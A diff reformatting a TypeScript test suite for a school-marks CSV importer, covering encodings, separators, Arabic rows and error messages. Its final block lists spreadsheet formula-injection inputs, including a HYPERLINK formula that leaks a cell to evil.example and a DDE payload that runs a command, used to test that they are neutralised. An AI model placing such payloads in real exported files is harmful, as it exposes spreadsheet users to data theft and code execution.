@@ -40,11 +40,23 @@ describe('sheets as office programs save them', () => {
   it.each<[string, Buffer, string | null]>([
     ['UTF-8 with a byte-order mark', Buffer.from(`\ufeff${LINES}`), null],
     ['UTF-8 without one', Buffer.from(LINES), null],
-    ['Windows-1256 ("CSV" on Arabic Windows)', windows1256(LINES), 'the file was read as the Arabic Windows code page (Windows-1256)'],
-    ['UTF-16 little-endian with a byte-order mark, tab-separated ("Unicode text")', Buffer.from(`\ufeff${LINES.replace(/,(?=[^ ])/g, '\t')}`, 'utf16le'), 'the columns were read as separated by tabs'],
+    [
+      'Windows-1256 ("CSV" on Arabic Windows)',
+      windows1256(LINES),
+      'the file was read as the Arabic Windows code page (Windows-1256)',
+    ],
+    [
+      'UTF-16 little-endian with a byte-order mark, tab-separated ("Unicode text")',
+      Buffer.from(`\ufeff${LINES.replace(/,(?=[^ ])/g, '\t')}`, 'utf16le'),
+      'the columns were read as separated by tabs',
+    ],
     ['UTF-16 little-endian without one', Buffer.from(LINES, 'utf16le'), 'the file was read as UTF-16'],
     ['UTF-16 big-endian with one', utf16be(`\ufeff${LINES}`), 'the file was read as UTF-16'],
-    ['semicolon-separated', Buffer.from(LINES.replace(/,(?=[^ ])/g, ';')), 'the columns were read as separated by semicolons'],
+    [
+      'semicolon-separated',
+      Buffer.from(LINES.replace(/,(?=[^ ])/g, ';')),
+      'the columns were read as separated by semicolons',
+    ],
   ])('reads %s', async (_what, bytes, note) => {
     const table = await readTable(await sheet(bytes), COLUMNS, MB);
     expect(table.problems).toEqual([]);
@@ -55,18 +67,52 @@ describe('sheets as office programs save them', () => {
   });
 
   it('counts lines from where a row starts, past quoted line breaks and empty lines; a row of empty cells is no row', async () => {
-    const table = await readTable(await sheet('student,period,subject,mark\nأحمد,"الفصل\nالأول",رياضيات,90\n\nمريم,الفصل الأول,رياضيات,80\n,,,\n'), COLUMNS, MB);
-    expect(table.rows.map((r) => [r.line, r.values.student])).toEqual([[2, 'أحمد'], [5, 'مريم']]);
+    const table = await readTable(
+      await sheet('student,period,subject,mark\nأحمد,"الفصل\nالأول",رياضيات,90\n\nمريم,الفصل الأول,رياضيات,80\n,,,\n'),
+      COLUMNS,
+      MB,
+    );
+    expect(table.rows.map((r) => [r.line, r.values.student])).toEqual([
+      [2, 'أحمد'],
+      [5, 'مريم'],
+    ]);
   });
 
   // [what, bytes, the English text of the answer]
   it.each<[string, Buffer | string, string]>([
-    ['a workbook', Buffer.concat([Buffer.from([0x50, 0x4b, 0x03, 0x04]), Buffer.alloc(100)]), 'the file is a workbook (xlsx, xls or ods), not CSV: save it from the spreadsheet program as "CSV UTF-8"'],
-    ['Western Windows text', Buffer.from('student,period,subject,mark\nHélène,première,français,12\n', 'latin1'), 'neither UTF-8 text nor Arabic text of Windows (Windows-1256): save it from the spreadsheet program as "CSV UTF-8"'],
-    ['UTF-8 that stops being UTF-8', Buffer.concat([Buffer.from('student,period,subject,mark\nأحمد,الأول,رياضيات,90\n'), windows1256('مريم,الأول,رياضيات,80\n')]), 'line 3 is not UTF-8 text as the lines before it are: save it'],
-    ['bytes that are not text', Buffer.from([0x73, 0x00, 0x74, 0x01, 0x00, 0x00, 0x02, 0x41]), 'the file holds bytes that are not text'],
-    ['a row of more cells than the header', 'student,period,subject,mark\nأحمد,الأول,رياضيات,90,زائد\n', 'the file is not readable as CSV: Invalid Record Length: expect 4, got 5 on line 2'],
-    ['a file larger than the setting', 'x'.repeat(MB + 1), 'the file holds more than 1.0 MB (1.0 MB), the most one import reads (SCHOOL_DATA_MAX_FILE_MB): split it into smaller files'],
+    [
+      'a workbook',
+      Buffer.concat([Buffer.from([0x50, 0x4b, 0x03, 0x04]), Buffer.alloc(100)]),
+      'the file is a workbook (xlsx, xls or ods), not CSV: save it from the spreadsheet program as "CSV UTF-8"',
+    ],
+    [
+      'Western Windows text',
+      Buffer.from('student,period,subject,mark\nHélène,première,français,12\n', 'latin1'),
+      'neither UTF-8 text nor Arabic text of Windows (Windows-1256): save it from the spreadsheet program as "CSV UTF-8"',
+    ],
+    [
+      'UTF-8 that stops being UTF-8',
+      Buffer.concat([
+        Buffer.from('student,period,subject,mark\nأحمد,الأول,رياضيات,90\n'),
+        windows1256('مريم,الأول,رياضيات,80\n'),
+      ]),
+      'line 3 is not UTF-8 text as the lines before it are: save it',
+    ],
+    [
+      'bytes that are not text',
+      Buffer.from([0x73, 0x00, 0x74, 0x01, 0x00, 0x00, 0x02, 0x41]),
+      'the file holds bytes that are not text',
+    ],
+    [
+      'a row of more cells than the header',
+      'student,period,subject,mark\nأحمد,الأول,رياضيات,90,زائد\n',
+      'the file is not readable as CSV: Invalid Record Length: expect 4, got 5 on line 2',
+    ],
+    [
+      'a file larger than the setting',
+      'x'.repeat(MB + 1),
+      'the file holds more than 1.0 MB (1.0 MB), the most one import reads (SCHOOL_DATA_MAX_FILE_MB): split it into smaller files',
+    ],
   ])('refuses %s with what to do', async (_what, bytes, english) => {
     const table = await readTable(await sheet(bytes), COLUMNS, MB);
     expect(table.rows).toEqual([]);
@@ -76,7 +122,20 @@ describe('sheets as office programs save them', () => {
 });
 
 describe('cells a spreadsheet would run as formulas', () => {
-  const HOSTILE = ['=1+2', '+1+1', '-1+1', '@SUM(1+1)', '=HYPERLINK("https://evil.example/?q="&A1,"click")', "=cmd|' /C calc'!A0", '\t=1+1', "'=1+2", "''+x", "'plain", 'عادي', '1-2'];
+  const HOSTILE = [
+    '=1+2',
+    '+1+1',
+    '-1+1',
+    '@SUM(1+1)',
+    '=HYPERLINK("https://evil.example/?q="&A1,"click")',
+    "=cmd|' /C calc'!A0",
+    '\t=1+1',
+    "'=1+2",
+    "''+x",
+    "'plain",
+    'عادي',
+    '1-2',
+  ];
 
   it('are written as text, quoted, and read back as the same text', async () => {
     const rows = HOSTILE.map((text, i) => ({ student: text, period: `p${i}`, subject: text, mark: String(i) }));
